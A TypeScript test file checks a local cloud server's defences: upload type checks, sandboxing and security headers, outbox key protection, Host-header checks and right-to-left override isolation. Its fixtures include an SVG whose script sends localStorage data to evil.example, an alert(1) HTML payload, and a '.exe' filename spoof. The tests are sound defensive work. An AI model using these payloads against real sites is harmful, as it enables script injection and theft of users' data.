// Attacks through what the cloud serves: a script dressed as a profile
// photo, framing and referrer leaks on every page, and the mail outbox
// reached from beyond this machine.

import assert from 'node:assert/strict';
import fs from 'node:fs';
import http from 'node:http';
import os from 'node:os';
import path from 'node:path';
import { after, before, describe, test } from 'node:test';

import { configFromEnv } from '../src/config';
import { FileStore } from '../src/files';
import { type LocalCloud, startLocalCloud } from '../src/server';
import { call, signUp, startTestCloud } from './helpers';

let cloud: LocalCloud;
let ada: { token: string; uid: string };
const webBuild = fs.mkdtempSync(path.join(os.tmpdir(), 'web-build-'));

before(async () => {
  fs.writeFileSync(path.join(webBuild, 'index.html'), '<!doctype html><div id="root"></div>');
  cloud = await startTestCloud({ webBuildDir: webBuild });
  ada = await signUp(cloud);
});
after(async () => {
  await cloud.stop();
  fs.rmSync(webBuild, { recursive: true, force: true });
});

const photoPath = (uid: string) => `/api/files/users/${uid}/profile/me.jpg`;
const svg = Buffer.from(
  '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil.example/?"+localStorage.length)</script></svg>',
);
const jpeg = Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 16, 0x4a, 0x46, 0x49, 0x46]);
const png = Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13]);
const webp = Buffer.concat([Buffer.from('RIFF'), Buffer.from([8, 0, 0, 0]), Buffer.from('WEBPVP8 ')]);

async function upload(body: Buffer, type: string): Promise<number> {
  const response = await fetch(`${cloud.appOrigin}${photoPath(ada.uid)}`, {
    method: 'PUT',
    headers: { Authorization: `Bearer ${ada.token}`, 'Content-Type': type },
    body: new Uint8Array(body),
  });
  return response.status;
}

async function downloadUrl(): Promise<string> {
  return (await call(cloud, 'GET', photoPath(ada.uid), undefined, ada.token)).body.url as string;
}

describe('a script dressed as a profile photo', () => {
  const refused: [string, Buffer, string][] = [
    ['an SVG with a script, declared as SVG', svg, 'image/svg+xml'],
    ['an SVG with a script, declared as JPEG', svg, 'image/jpeg'],
    ['an HTML page declared as PNG', Buffer.from('<html><script>alert(1)</script></html>'), 'image/png'],
    ['a GIF', Buffer.from('GIF89a\u0001\u0000'), 'image/gif'],
    ['JPEG bytes declared as HTML', jpeg, 'text/html'],
    ['an empty file', Buffer.alloc(0), 'image/jpeg'],
  ];
  for (const [label, body, type] of refused) {
    test(`${label} is refused`, async () => {
      assert.equal(await upload(body, type), 403);
      assert.equal(new FileStore(cloud.db).read(photoPath(ada.uid).slice('/api/files/'.length)), undefined);
    });
  }

  const accepted: [string, Buffer, string, string][] = [
    ['a JPEG', jpeg, 'image/jpeg', 'image/jpeg'],
    ['a PNG', png, 'image/png', 'image/png'],
    ['a WebP', webp, 'image/webp', 'image/webp'],
    ['a PNG declared as JPEG is kept as what its bytes are', png, 'image/jpeg', 'image/png'],
  ];
  for (const [label, body, type, served] of accepted) {
    test(`${label} is accepted and served sandboxed`, async () => {
      assert.equal(await upload(body, type), 200);
      const download = await fetch(await downloadUrl());
      assert.equal(download.headers.get('content-type'), served);
      assert.equal(download.headers.get('content-security-policy'), 'sandbox');
      assert.equal(download.headers.get('x-content-type-options'), 'nosniff');
    });
  }

  test('a file stored before the check is served so that its script cannot run, on both hosts', async () => {
    new FileStore(cloud.db).write(`users/${ada.uid}/profile/me.jpg`, 'image/svg+xml', svg);
    const download = await fetch(await downloadUrl());
    assert.match(String(download.headers.get('content-security-policy')), /^sandbox/);
    const id = (await call(cloud, 'POST', '/api/documents/activeQr', { data: { uid: ada.uid } }, ada.token)).body
      .id as string;
    const onWebHost = await fetch(`${cloud.webOrigin}/${id}/photo`);
    assert.equal(onWebHost.status, 200);
    assert.match(String(onWebHost.headers.get('content-security-policy')), /^sandbox/);
    assert.equal(onWebHost.headers.get('x-content-type-options'), 'nosniff');
  });
});

describe('the standard headers on every page', () => {
  const pages: [string, () => string][] = [
    ['the app host start page', () => `${cloud.appOrigin}/`],
    ['a deep link on the app host', () => `${cloud.appOrigin}/auth?mode=verifyEmail`],
    ['an unknown short link', () => `${cloud.appOrigin}/${'a'.repeat(17)}`],
    ['the outbox', () => `${cloud.appOrigin}/outbox`],
    ['the emailed action page', () => `${cloud.appOrigin}/api/auth/action?mode=resetPassword&oobCode=x`],
    ['an API answer', () => `${cloud.appOrigin}/api/health`],
    ['the web host start page', () => `${cloud.webOrigin}/`],
    ['the feedback page', () => `${cloud.webOrigin}/feedback`],
    ['a missing card page', () => `${cloud.webOrigin}/${'A'.repeat(20)}`],
  ];
  for (const [label, url] of pages) {
    test(`${label} cannot be framed and sends no referrer`, async () => {
      const response = await fetch(url(), { redirect: 'manual' });
      assert.equal(response.headers.get('x-frame-options'), 'DENY');
      assert.match(String(response.headers.get('content-security-policy')), /frame-ancestors 'none'/);
      assert.equal(response.headers.get('referrer-policy'), 'no-referrer');
      assert.equal(response.headers.get('x-content-type-options'), 'nosniff');
    });
  }

  test('the app host runs only its own scripts and the decoder, and talks to its own API and socket', async () => {
    const csp = String((await fetch(`${cloud.appOrigin}/`)).headers.get('content-security-policy'));
    assert.match(csp, /script-src 'self' 'wasm-unsafe-eval'(;|$)/);
    assert.match(csp, new RegExp(`connect-src 'self' ws://${cloud.config.domain.replace(/[.]/g, '\\.')}`));
    assert.match(csp, /object-src 'none'/);
  });
});

describe('the mail outbox beyond this machine', () => {
  async function startBound(outboxKey: string | null): Promise<{ cloud: LocalCloud; lines: string[] }> {
    const lines: string[] = [];
    const bound = await startLocalCloud(
      configFromEnv({} as NodeJS.ProcessEnv, {
        domain: '127.0.0.1',
        webDomain: '127.0.0.1',
        dataDir: ':memory:',
        plainHttp: true,
        appPort: 0,
        webPort: 0,
        quiet: true,
        bindHost: '0.0.0.0',
        outboxKey,
      }),
      (line) => lines.push(line),
    );
    return { cloud: bound, lines };
  }

  test('without a key it is closed, and the start says so', async () => {
    const { cloud: bound, lines } = await startBound(null);
    try {
      assert.ok(lines.some((line) => /outbox is closed/.test(line)));
      for (const path of ['/api/outbox', '/outbox']) {
        assert.equal((await fetch(`${bound.appOrigin}${path}`)).status, 403, path);
      }
    } finally {
      await bound.stop();
    }
  });

  test('with a key it opens only to that key', async () => {
    const key = 'outbox-key-0123456789';
    const { cloud: bound, lines } = await startBound(key);
    try {
      assert.ok(lines.some((line) => /outbox asks for its key/.test(line)));
      const tries: [string, Record<string, string>, number][] = [
        ['/api/outbox', {}, 403],
        ['/api/outbox?key=wrong', {}, 403],
        ['/api/outbox', { 'X-Outbox-Key': 'wrong' }, 403],
        ['/api/outbox', { 'X-Outbox-Key': key }, 200],
        [`/outbox?key=${key}`, {}, 200],
      ];
      for (const [path, headers, status] of tries) {
        assert.equal((await fetch(`${bound.appOrigin}${path}`, { headers })).status, status, path);
      }
    } finally {
      await bound.stop();
    }
  });

  test('on this machine alone it stays open as before', async () => {
    assert.equal((await fetch(`${cloud.appOrigin}/api/outbox`)).status, 200);
  });
});

describe('requests for a host that is not ours', () => {
  /** A GET with the Host header given, as a rebinding page or a scanner of addresses would send it. */
  function getWithHost(origin: string, path: string, host: string, upgrade = false): Promise<number> {
    const url = new URL(path, origin);
    const headers: Record<string, string> = { Host: host };
    if (upgrade)
      Object.assign(headers, {
        Connection: 'Upgrade',
        Upgrade: 'websocket',
        'Sec-WebSocket-Version': '13',
        'Sec-WebSocket-Key': 'dGhlIHNhbXBsZSBub25jZQ==',
      });
    return new Promise((resolve, reject) => {
      const req = http.request({ host: url.hostname, port: url.port, path: url.pathname, headers }, (res) => {
        res.resume();
        resolve(res.statusCode ?? 0);
      });
      req.on('upgrade', (res, socket) => {
        socket.destroy();
        resolve(res.statusCode ?? 0);
      });
      req.on('error', (error) => (upgrade ? resolve(0) : reject(error)));
      req.end();
    });
  }

  test('each server answers only for its own host, the socket too', async () => {
    const app = new URL(cloud.appOrigin).host;
    const web = new URL(cloud.webOrigin).host;
    const cases: [string, string, string, string, number][] = [
      ['the app host', cloud.appOrigin, '/api/health', app, 200],
      ['the app host in capitals', cloud.appOrigin, '/api/health', app.toUpperCase(), 200],
      ['a foreign name on the app server', cloud.appOrigin, '/api/health', 'evil.example', 421],
      ['the web host on the app server', cloud.appOrigin, '/api/health', web, 421],
      ['a foreign name on the web server', cloud.webOrigin, '/feedback', 'evil.example', 421],
      ['the app host on the web server', cloud.webOrigin, '/feedback', app, 421],
    ];
    for (const [label, origin, path, host, status] of cases) {
      assert.equal(await getWithHost(origin, path, host), status, label);
    }
    assert.equal(await getWithHost(cloud.appOrigin, '/api/realtime', app, true), 101);
    assert.notEqual(await getWithHost(cloud.appOrigin, '/api/realtime', 'evil.example', true), 101);
  });
});

describe('a right-to-left override in what a user wrote', () => {
  test('every name, title, value and link title on the card page sits in its own isolate', async () => {
    const rlo = '\u202e';
    const id = cloud.engine.add('activeQr', {
      uid: ada.uid,
      firstName: `Ada${rlo}gpj.exe`,
      title: `${rlo}Analyst`,
      mobile_phone: `+44${rlo}7700`,
      [`My${rlo} site`]: `https://ada.example/${rlo}x`,
    });
    const html = await (await fetch(`${cloud.webOrigin}/${id}`)).text();
    const body = html.slice(html.indexOf('<body'));
    assert.ok(body.includes(rlo), 'the page shows the text as written');
    // the text shown outside every isolate (an element with its own direction, or a <bdi>);
    // addresses in attributes are not shown
    const outside = body
      .replace(/<(\w+)\b[^>]*\sdir="auto"[^>]*>[^<]*<\/\1>/g, '')
      .replace(/<bdi>[^<]*<\/bdi>/g, '')
      .replace(/<[^>]*>/g, '');
    assert.equal(outside.includes(rlo), false, 'no override reaches past its own text');
  });
});
